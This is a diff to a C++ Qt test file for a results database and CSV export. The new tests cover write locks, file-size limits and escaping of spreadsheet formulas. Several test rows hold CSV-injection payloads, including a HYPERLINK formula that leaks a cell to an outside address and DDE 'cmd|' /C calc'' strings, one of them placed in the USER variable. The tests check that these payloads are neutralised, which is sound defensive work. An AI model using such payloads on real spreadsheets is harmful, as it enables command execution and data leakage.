@@ -1,5 +1,6 @@
 #include "results/ResultsCsv.h"
 #include "runtime/stage/StageLabel.h"
+#include "support/FileSizeLimit.h"
 #include "support/ResultsFixture.h"
 
 #include <QBuffer>
@@ -9,7 +10,10 @@
 #include <QSqlDatabase>
 #include <QSqlQuery>
 #include <QTest>
+#include <cerrno>
 #include <csignal>
+#include <cstring>
+#include <optional>
 
 using namespace quorvane;
 using namespace quorvane::testing;
@@ -86,6 +90,49 @@ QList<QStringList> readCsv(const QString &text)
         rows.append(row + QStringList{field});
     return rows;
 }
+
+QList<QStringList> readCsvFile(const QString &path)
+{
+    const QByteArray bytes = contents(path);
+    return bytes.startsWith("\xEF\xBB\xBF") ? readCsv(QString::fromUtf8(bytes.mid(3)))
+                                            : QList<QStringList>();
+}
+
+// The files in a folder, apart from the results file and its log.
+QStringList otherFiles(const QString &folder)
+{
+    QStringList names = QDir(folder).entryList(QDir::Files | QDir::Hidden);
+    names.removeIf([](const QString &name) { return name.startsWith(u"results.sqlite"); });
+    return names;
+}
+
+// Holds the write lock of a results file through a connection of its own while it lives.
+class WriteLock
+{
+public:
+    explicit WriteLock(const QString &path)
+    {
+        QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), name_);
+        db.setDatabaseName(path);
+        held_ = db.open() && QSqlQuery(db).exec(QStringLiteral("BEGIN EXCLUSIVE"));
+    }
+    ~WriteLock()
+    {
+        {
+            QSqlDatabase db = QSqlDatabase::database(name_, false);
+            QSqlQuery(db).exec(QStringLiteral("ROLLBACK"));
+            db.close();
+        }
+        QSqlDatabase::removeDatabase(name_);
+    }
+    WriteLock(const WriteLock &) = delete;
+    WriteLock &operator=(const WriteLock &) = delete;
+    bool held() const { return held_; }
+
+private:
+    const QString name_ = QStringLiteral("write-lock");
+    bool held_ = false;
+};
 
 CheckRecord sampleRecord(int n)
 {
@@ -220,6 +267,7 @@ private slots:
         QTest::newRow("directory in its place") << "directory" << false;
         QTest::newRow("newer schema") << "newer" << false;
         QTest::newRow("locked by another program") << "locked" << false;
+        QTest::newRow("file-size limit") << "file size" << false;
     }
 
     void failureIsToldOnceAndTheTestGoesOn()
@@ -231,6 +279,7 @@ private slots:
         ResultsStore::Options options;
         QByteArray original;
         QString lockName;
+        std::optional<FileSizeLimit> sizeLimit;
         if (fault == QStringLiteral("folder is a file")) {
             // Not a folder for anyone, root included.
             writeFile(folder.path(QStringLiteral("plain")), "x");
@@ -264,9 +313,13 @@ private slots:
             db.setDatabaseName(path);
             QVERIFY(db.open());
             QVERIFY(QSqlQuery(db).exec(QStringLiteral("BEGIN EXCLUSIVE")));
+        } else if (fault == QStringLiteral("file size")) {
+            QVERIFY(ResultsStore(path).open());
         }
         if (QFileInfo(path).isFile())
             original = contents(path);
+        if (fault == QStringLiteral("file size"))
+            sizeLimit.emplace(1024); // the file is there; it may not grow
 
         {
             ResultsBook book(path, options);
@@ -318,10 +371,11 @@ private slots:
             QVERIFY(store.append(record));
 
         const QString csvPath = folder.path(QStringLiteral("export.csv"));
-        QCOMPARE(ExportResultsCsv(
-                     store, csvPath,
-                     [](const QString &window) { return window + QStringLiteral(" test"); }),
-                 QString());
+        QCOMPARE(
+            ExportResultsCsv(store, csvPath,
+                             [](const QString &window) { return window + QStringLiteral(" test"); })
+                .failure,
+            QString());
         QByteArray bytes = contents(csvPath);
         QVERIFY(bytes.startsWith("\xEF\xBB\xBF"));
         const QList<QStringList> rows = readCsv(QString::fromUtf8(bytes.mid(3)));
@@ -339,6 +393,167 @@ private slots:
                              record.directionError, record.mistake}));
         }
         QCOMPARE(rows[1][0], QStringLiteral("2026-03-01T09:30:00.000+01:00"));
+    }
+
+    void csvFieldKeepsFormulasFromRunning_data()
+    {
+        QTest::addColumn<QString>("text");
+        QTest::addColumn<QString>("field");
+        QTest::newRow("hyperlink")
+            << "=HYPERLINK(\"http://example.invalid/?\"&A1,\"Click\")"
+            << "\"'=HYPERLINK(\"\"http://example.invalid/?\"\"&A1,\"\"Click\"\")\"";
+        QTest::newRow("at") << "@SUM(1+1)*cmd|' /C calc'!A0"
+                            << "'@SUM(1+1)*cmd|' /C calc'!A0";
+        QTest::newRow("plus") << "+1+1"
+                              << "'+1+1";
+        QTest::newRow("minus") << "-2+3"
+                               << "'-2+3";
+        QTest::newRow("minus alone") << "-"
+                                     << "'-";
+        QTest::newRow("tab") << "\t=1+1"
+                             << "'\t=1+1";
+        QTest::newRow("carriage return") << "\r=1+1"
+                                         << "\"'\r=1+1\"";
+        QTest::newRow("number") << "12"
+                                << "12";
+        QTest::newRow("negative number") << "-12.5"
+                                         << "-12.5";
+        QTest::newRow("signed number") << "+3"
+                                       << "+3";
+        QTest::newRow("exponent") << "-1.79769e+307"
+                                  << "-1.79769e+307";
+        QTest::newRow("decimal comma") << "-6,5"
+                                       << "\"'-6,5\"";
+        QTest::newRow("formula inside") << "3=3"
+                                        << "3=3";
+        QTest::newRow("space first") << " 6,5 "
+                                     << "\" 6,5 \"";
+        QTest::newRow("empty") << ""
+                               << "";
+        QTest::newRow("quote") << "say \"hi\""
+                               << "\"say \"\"hi\"\"\"";
+        QTest::newRow("line break") << "a\r\nb"
+                                    << "\"a\r\nb\"";
+    }
+
+    void csvFieldKeepsFormulasFromRunning()
+    {
+        QFETCH(QString, text);
+        QFETCH(QString, field);
+        QCOMPARE(CsvField(text), field);
+    }
+
+    // A typed answer and the login reach the teacher's spreadsheet as text.
+    void exportedTypedFormulasAreText()
+    {
+        const QByteArray user = qgetenv("USER");
+        qputenv("USER", "=cmd|' /C calc'!A0");
+        ResultsFolder folder;
+        ResultsBook book(folder.path());
+        RecordingSelfTest test(QStringLiteral("frmVector2AT"), &book);
+        test.check(QStringLiteral("=HYPERLINK(\"http://example.invalid/?\"&A1,\"Click\")"),
+                   QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0"));
+        qputenv("USER", user);
+        const QString csv = folder.path(QStringLiteral("export.csv"));
+        QVERIFY(ExportResultsCsv(book.store(), csv, [](const QString &window) {
+                    return window;
+                }).failure.isEmpty());
+        const QList<QStringList> rows = readCsvFile(csv);
+        QCOMPARE(rows.size(), 2);
+        QCOMPARE(rows[1][1], QStringLiteral("'=cmd|' /C calc'!A0"));
+        QCOMPARE(rows[1][5],
+                 QStringLiteral("'=HYPERLINK(\"http://example.invalid/?\"&A1,\"Click\")"));
+        QCOMPARE(rows[1][6], QStringLiteral("'@SUM(1+1)*cmd|' /C calc'!A0"));
+        // The figures the window showed stay numbers.
+        const CheckRecord record = allRecords(book.store()).at(0);
+        QCOMPARE(rows[1][9], record.magnitudeError);
+        QCOMPARE(rows[1][10], record.directionError);
+    }
+
+    // Another program holds the file's lock for a while: the check is kept and written with the
+    // next one, or when the store closes, in order; the student is told once.
+    void lockedCheckIsWrittenLater()
+    {
+        ResultsFolder folder;
+        QVERIFY(ResultsStore(folder.path()).open());
+        ResultsStore::Options options;
+        options.busyTimeoutMs = 50;
+        MessageCatcher messages;
+        {
+            ResultsBook book(folder.path(), options);
+            {
+                const WriteLock lock(folder.path());
+                QVERIFY(lock.held());
+                book.record(sampleRecord(1), nullptr);
+                QCOMPARE(book.store().unrecorded(), size_t(1));
+            }
+            book.record(sampleRecord(2), nullptr);
+            QCOMPARE(book.store().unrecorded(), size_t(0));
+            QCOMPARE(allRecords(book.store()),
+                     std::vector<CheckRecord>({sampleRecord(1), sampleRecord(2)}));
+
+            const WriteLock lock(folder.path());
+            book.record(sampleRecord(3), nullptr);
+            book.record(sampleRecord(4), nullptr);
+            QCOMPARE(book.store().unrecorded(), size_t(2));
+        }
+        QCOMPARE(messages.texts().size(), 1);
+        QVERIFY(messages.texts()[0].contains(QStringLiteral("database is locked")));
+        ResultsStore store(folder.path());
+        QCOMPARE(allRecords(store), std::vector<CheckRecord>({sampleRecord(1), sampleRecord(2),
+                                                              sampleRecord(3), sampleRecord(4)}));
+    }
+
+    // The file alone, copied while the program runs, holds every record.
+    void namedFileAloneHoldsEveryRecord()
+    {
+        ResultsFolder folder;
+        ResultsBook book(folder.path());
+        RecordingSelfTest test(QStringLiteral("frmVector3AT"), &book);
+        for (const char *typed : {"5", "6", "7"})
+            test.check(QString::fromLatin1(typed), QStringLiteral("0"));
+        QVERIFY(QFileInfo::exists(folder.path() + QStringLiteral("-wal")));
+
+        ResultsFolder copyFolder;
+        QVERIFY(QFile::copy(folder.path(), copyFolder.path()));
+        ResultsStore::Options readOnly;
+        readOnly.readOnly = true;
+        ResultsStore copy(copyFolder.path(), readOnly);
+        QCOMPARE(allRecords(copy), allRecords(book.store()));
+        QCOMPARE(copy.count(), qint64(3));
+    }
+
+    // A full disk or a file-size limit: the reason the system gives, and no file left behind
+    // at the chosen name (one already there stays as it was).
+    void exportReportsTheFirstWriteError_data()
+    {
+        QTest::addColumn<QByteArray>("before");
+        QTest::newRow("new file") << QByteArray();
+        QTest::newRow("file already there") << QByteArray("an earlier export\r\n");
+    }
+
+    void exportReportsTheFirstWriteError()
+    {
+        QFETCH(QByteArray, before);
+        ResultsFolder folder;
+        QVERIFY(fillResults(folder.path(), 2000));
+        const QString csv = folder.path(QStringLiteral("export.csv"));
+        if (!before.isEmpty())
+            writeFile(csv, before);
+        ResultsStore store(folder.path());
+        QVERIFY(store.open());
+        CsvExportResult result;
+        {
+            const FileSizeLimit limit(64 * 1024);
+            result = ExportResultsCsv(store, csv, [](const QString &window) { return window; });
+        }
+        QCOMPARE(result.failure, QString::fromLocal8Bit(std::strerror(EFBIG)));
+        QVERIFY(!result.stopped);
+        QCOMPARE(QFileInfo::exists(csv), !before.isEmpty());
+        if (!before.isEmpty())
+            QCOMPARE(contents(csv), before);
+        QCOMPARE(otherFiles(folder.dir.path()),
+                 before.isEmpty() ? QStringList() : QStringList{QStringLiteral("export.csv")});
     }
 
     void summaryTakesTheMediansOfTheLastFive()
